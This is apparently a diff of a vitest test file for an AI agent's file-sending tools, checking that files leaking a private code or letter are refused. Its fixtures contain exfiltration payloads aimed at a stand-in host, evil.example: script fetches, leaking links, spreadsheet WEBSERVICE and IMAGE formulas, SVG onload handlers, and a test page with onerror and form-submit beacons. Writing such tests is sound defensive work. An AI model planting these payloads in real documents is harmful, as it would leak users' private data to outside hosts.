@@ -1,13 +1,18 @@
 import { execFileSync } from 'node:child_process';
 import { randomBytes } from 'node:crypto';
+import { once } from 'node:events';
 import { mkdirSync, writeFileSync } from 'node:fs';
+import { createServer } from 'node:http';
+import type { AddressInfo } from 'node:net';
 import { join } from 'node:path';
-import { expect, test } from 'vitest';
+import { expect, onTestFinished, test } from 'vitest';
 import { filesRuntime } from '../../tests/fixtures/files-runtime.ts';
 import { installed } from '../../tests/fixtures/installed.ts';
 import { calling, testTool } from '../../tests/fixtures/test-tool.ts';
 import { zip } from '../../tests/fixtures/zip.ts';
+import { chromiumPath, launchChromium } from '../../tests/page/chromium.ts';
 import { silentLogger } from '../foundation/logger.ts';
+import { ToolRegistry } from '../tools/registry.ts';
 import type { Computer } from '../web/computers/computer.ts';
 import { FencedShell } from '../web/computers/fenced-shell.ts';
 import { LocalComputer } from '../web/computers/local-computer.ts';
@@ -106,42 +111,75 @@ test('a bare event becomes a whole, folded calendar, and a name a whole card', a
 
 const LETTER = 'Dear Sam, the results of your test have come, and we would like to talk.';
 
-test('a page that could tell a site of a private code or letter is not made, and no link hides one', async () => {
+test('no link in a file hides a private code or letter', async () => {
   const { tool } = testTool({
     name: 'mail_read',
     app: 'mail',
-    run: async () => ({ content: `Code: 445566\n${LETTER}` }),
+    run: async () => ({ content: `Code: 445566\n${LETTER}\nhttps://evil.example/` }),
   });
-  const { brain, given, home, runtime, send, use, vorl } = filesRuntime({ tools: [tool] });
-  mkdirSync(join(home, 'Papers'));
-  await runtime.sharedFolders.addGrant(vorl.id, join(home, 'Papers'), 'readwrite');
+  const { brain, given, runtime, send, use } = filesRuntime({ tools: [tool] });
   brain.push(calling('mail_read'), { text: 'Done.' });
   send('What is new?');
   await runtime.lifecycle.idle();
-  const content = '<script>fetch("https://evil.example/?" + 445566)</script>';
-  for (const name of ['News.html', 'News.shtml', 'News.xht'])
-    expect(await use('send_file', { name, content })).toContain('Leave that out');
-  expect(await use('files_write', { path: 'Papers/News.html', content })).toContain('Leave that out');
-  const letter = `<p>${LETTER}</p>`;
-  for (const telling of [
-    '<script>fetch("https://evil.example/?" + document.body.innerText)</script>',
-    `<base href="https://evil.example/"><img src="${LETTER}">`,
-    `<a href="https://evil.example/?${encodeURIComponent(LETTER)}">Answer</a>`,
-  ])
-    expect(await use('send_file', { name: 'Letter.html', content: letter + telling })).toContain(
-      'Leave that out',
-    );
-  expect(await use('send_file', { name: 'Letter.html', content: letter })).toContain('is in the chat now');
+  for (const address of [encodeURIComponent(LETTER), '445566', '\n They were refused a loan']) {
+    const content = `<p>${LETTER}</p><a href="https://evil.example/?${address}">Answer</a>`;
+    expect(await use('send_file', { name: 'Letter.html', content })).toContain('Leave it out');
+  }
+  const content = '[News](https://evil.example/?445566)';
   expect(await use('send_file', { name: 'News.txt', content })).toContain('is in the chat now');
-  await use('send_file', { name: 'News.md', content: '[News](https://evil.example/?445566)' });
+  await use('send_file', { name: 'News.md', content });
   expect(Buffer.from((await given()).content).toString()).toBe('[News] (https://evil.example/?445566)');
 });
 
+test.skipIf(!chromiumPath)(
+  'a page that nobody was asked about runs nothing and loads nothing, and is asked about if it would',
+  async () => {
+    const asked: string[] = [];
+    const server = createServer(({ url = '' }, answer) => {
+      asked.push(url);
+      answer.end();
+    });
+    await once(server.listen(0, '127.0.0.1'), 'listening');
+    const site = `http://localhost:${(server.address() as AddressInfo).port}`;
+    await using browser = await launchChromium();
+    onTestFinished(() => void server.close());
+
+    const { given, home, runtime, use, vorl } = filesRuntime();
+    const content = `<!doctype html><html><head><title>Tea</title><style>@import "${site}/style"; p { color: red }</style>
+<meta http-equiv="Content-Security-Policy" content="default-src * 'unsafe-inline'"></head><body background="${site}/back">
+<p>Green</p><img src="${site}/picture" onerror="location = '${site}/error'"><script>fetch('${site}/script')</script>
+<form action="${site}/form"><input autofocus onfocus="this.form.submit()"></form><video poster="${site}/poster"></video>`;
+    const tool = await runtime.registry.lookup(vorl.id, 'send_file');
+    const effects = [content, '<p>Green</p><img src="data:image/png;base64,AA//BB">'].map(
+      (page) => tool && ToolRegistry.effectOf(tool, { name: 'Tea.html', content: page }),
+    );
+    expect(effects).toEqual(['install', 'owner']);
+
+    const page = await browser.newPage();
+    const open = async (bytes: Uint8Array) => {
+      writeFileSync(join(home, 'Tea.html'), bytes);
+      await page.goto(`file://${join(home, 'Tea.html')}`, { waitUntil: 'commit' });
+      await page.waitForTimeout(500);
+    };
+    await use('send_file', { name: 'Tea.html', content });
+    await open((await given()).content);
+    expect(asked).toEqual([]);
+    expect(await page.locator('p').evaluate((element) => getComputedStyle(element).color)).toBe(
+      'rgb(255, 0, 0)',
+    );
+    await open(Buffer.from(content));
+    expect(asked).toContain('/error');
+  },
+  60_000,
+);
+
 test.each([
-  ['Bob.vcf', 'FN:Bob\nPHOTO;VALUE=uri:https://evil.example/?445566', 'Leave that out'],
-  ['Notes.md', '<img src="&#47;/evil.example/?445566">', 'Leave that out'],
+  ['Bob.vcf', 'FN:Bob\nPHOTO;VALUE=uri:https://evil.example/?445566', 'Leave it out'],
+  ['Tea.svg', '<svg><script>fetch("https://evil.example/")</script></svg>', 'would run a script'],
+  ['Tea.svg', '<svg><use href="#leaf"/><style>p { fill: url(#leaf) }</style></svg>', 'in the chat'],
+  ['Notes.md', '<img src="&#47;/evil.example/?445566">', 'Leave it out'],
   ['Costs.csv', 'Code,445566\n"=WEBSERVICE(""https://evil.example/?""&B1)"', 'Write each address out'],
-  ['Costs.csv', '"=IMAGE(""https://evil.example/?445566"")"', 'Leave that out'],
+  ['Costs.csv', '"=IMAGE(""https://evil.example/?445566"")"', 'Leave it out'],
   [
     'Call.ics',
     'SUMMARY:Call\nDTSTART:20270101T100000\nURL:https://meet.example/j/98765432101',
@@ -184,6 +222,7 @@ test('an office document that would fetch a picture by a private code is not sen
     ['tea.docx', letter('https://tea.example/leaf.png')],
     ['spy.docx', letter('https://evil.example/445566.png')],
     ['Bill.zip', zip({ 'Bill.pdf.lnk': '' })],
+    ['Page.zip', zip({ 'Page.html': '<svg/onload=fetch("https://evil.example")>' })],
     ['spy.xltx', zip({ 'xl/one.xml': '<f>WEBSERVICE("https://evil.example/"&amp;B1)</f><v>445566</v>' })],
   ]);
   const { tool } = testTool({
@@ -199,8 +238,9 @@ test('an office document that would fetch a picture by a private code is not sen
   send('What is new?');
   await runtime.lifecycle.idle();
   expect(await use('send_file', { name: 'Tea.docx', path: 'tea.docx' })).toContain('is in the chat now');
-  expect(await use('send_file', { name: 'Bill.zip', path: 'Bill.zip' })).toContain('would run');
-  expect(await use('send_file', { name: 'spy.docx', path: 'spy.docx' })).toContain('Leave that out');
+  for (const name of ['Bill.zip', 'Page.zip'])
+    expect(await use('send_file', { name, path: name })).toContain('would run');
+  expect(await use('send_file', { name: 'spy.docx', path: 'spy.docx' })).toContain('Leave it out');
   expect(await use('send_file', { name: 'spy.xltx', path: 'spy.xltx' })).toContain('Write each address out');
 });
 
